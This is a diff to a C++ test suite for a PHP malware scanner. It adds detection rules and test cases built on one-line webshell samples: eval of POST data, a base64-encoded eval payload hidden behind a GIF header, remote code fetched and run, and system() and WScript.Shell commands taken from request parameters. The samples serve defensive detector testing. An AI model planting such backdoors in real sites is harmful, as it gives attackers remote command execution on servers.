@@ -13,6 +13,11 @@ namespace {
 // The shapes the deep decoder prints: an eval line whose code reads request
 // data, and a call through request data.
 const char kRules[] = R"(
+rule plain_request_access {
+  meta: handle = 1 description = "a plain rule that a placeholder would match"
+  strings: $a = "$_REQUEST[\""
+  condition: $a
+}
 rule decoded_eval_request {
   meta: handle = 1 decode = 1 description = "eval of request data"
   strings: $a = /(\n|<\?php )eval\([^\n]{0,200}\$_(POST|GET|COOKIE|REQUEST)\["[^"\n]{0,64}"\]/
@@ -39,8 +44,8 @@ class DecodedScanTest : public testing::Test {
     scanner_ = std::move(scanner).value();
   }
 
-  ScanResult Scan(const std::string& source) {
-    auto path = dir_.Write("shell.php", source);
+  ScanResult Scan(const std::string& source, const std::string& name = "shell.php") {
+    auto path = dir_.Write(name, source);
     ScanResult r;
     EXPECT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
     return r;
@@ -65,6 +70,49 @@ TEST_F(DecodedScanTest, AssembledCallbackIsBlack) {
   ScanResult r = Scan("<?php $k = '_' . 'GET'; $f = ${$k}['f']; $f();");
   EXPECT_EQ(r.Type, RTYPE_BLACK);
   EXPECT_EQ(r.Rule, "decoded_request_call");
+}
+
+// The printed page is matched by the rules for decoded text only: an
+// undefined template variable reads as request data there, which a plain
+// rule on the page would take for the access itself.
+TEST_F(DecodedScanTest, PlainRulesNeverSeeThePrintedPage) {
+  ScanResult r = Scan("<?php echo base64_decode('SGVsbG8gIA=='), $name;");
+  EXPECT_EQ(r.Type, RTYPE_WHITE) << r.Rule;
+}
+
+// PHP under other names is decoded when it holds code; without code the
+// file takes the plain scan.
+TEST_F(DecodedScanTest, PhpUnderOtherNames) {
+  const std::string payload = "<?php $x = base64_decode('QGV2YWwoJF9QT1NUWydjJ10pOw=='); eval($x);";
+  struct Case {
+    const char* name;
+    std::string source;
+    RTYPE type;
+  } cases[] = {
+      {"lib.inc", payload, RTYPE_BLACK},
+      {"page.phtml", payload, RTYPE_BLACK},
+      {"logo.gif", std::string("GIF89a\x01\x00", 8) + payload, RTYPE_BLACK},
+      {"notes.txt", "some text\n" + payload, RTYPE_BLACK},
+      {"plain.txt", "eval(base64_decode($_POST['c'])) in a note, no code", RTYPE_WHITE},
+  };
+  for (const Case& c : cases) {
+    auto path = dir_.Write(c.name, c.source);
+    ScanResult r;
+    ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
+    EXPECT_EQ(r.Type, c.type) << c.name;
+    if (c.type == RTYPE_BLACK) {
+      EXPECT_EQ(r.Decoder, "phpdeep-client") << c.name;
+    }
+  }
+}
+
+// Files past the old 256 KiB bound are decoded too.
+TEST_F(DecodedScanTest, LargeFileIsDecoded) {
+  std::string source = "<?php\n/*" + std::string(300 << 10, 'x') + "*/\n";
+  source += "$x = base64_decode('QGV2YWwoJF9QT1NUWydjJ10pOw=='); eval($x);";
+  ScanResult r = Scan(source);
+  EXPECT_EQ(r.Type, RTYPE_BLACK);
+  EXPECT_EQ(r.Rule, "decoded_eval_request");
 }
 
 TEST_F(DecodedScanTest, HarmlessScriptStaysWhite) {
@@ -103,6 +151,9 @@ TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
     const char* source;
     const char* rule;
     RTYPE type;
+    // Who decides: the decoded page, or (empty) the file as it stands, when
+    // the data-flow analysis proves more than the page shows.
+    const char* decoder = "phpdeep-client";
   };
   const Case cases[] = {
       // md5 password in a cookie, then a command from the post data
@@ -124,6 +175,21 @@ TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
        "php_decoded_upload_request", RTYPE_SUSP},
       // a remote script saved as PHP
       {"<?php copy('http://example.com/s.txt', 'shell.php');", "php_decoded_remote_copy", RTYPE_SUSP},
+      // eval after text printed without a line break
+      {"<?php echo 'x'; eval($_POST['c']);", "php_decoded_eval_request", RTYPE_BLACK},
+      // code fetched from elsewhere and run
+      {"<?php $u = 'http://example.com/p.txt'; eval(file_get_contents($u));", "php_decoded_eval_remote",
+       RTYPE_BLACK},
+      // request data written to a file, which is then included
+      {"<?php file_put_contents('c.php', $_POST['c']); include 'c.php';", "php_decoded_eval_request", RTYPE_BLACK},
+      // request data written to a file as it came
+      {"<?php $f = fopen($_GET['n'], 'w'); fwrite($f, $_POST['body']); fclose($f);", "flow_php_request_file_write",
+       RTYPE_BLACK, ""},
+      // a command through a COM object, which this build lacks
+      {"<?php $s = new COM('WScript.Shell'); $s->Run('cmd /c ' . $_REQUEST['x'], 0);", "php_decoded_command_request",
+       RTYPE_BLACK},
+      // a command in a function nobody calls
+      {"<?php function act() { system($_GET['c']); } echo 'nothing';", "php_decoded_command_request", RTYPE_BLACK},
   };
   int n = 0;
   for (const Case& c : cases) {
@@ -132,7 +198,7 @@ TEST_F(ShippedDecodeRulesTest, GatedShellsAreRecognisedByWhatTheyPrint) {
     ASSERT_TRUE(scanner_->ScanPHP(path.string(), &r).ok());
     EXPECT_EQ(r.Rule, c.rule) << c.source;
     EXPECT_EQ(r.Type, c.type) << c.source;
-    EXPECT_EQ(r.Decoder, "phpdeep-client") << c.source;
+    EXPECT_EQ(r.Decoder, c.decoder) << c.source;
   }
 }
 
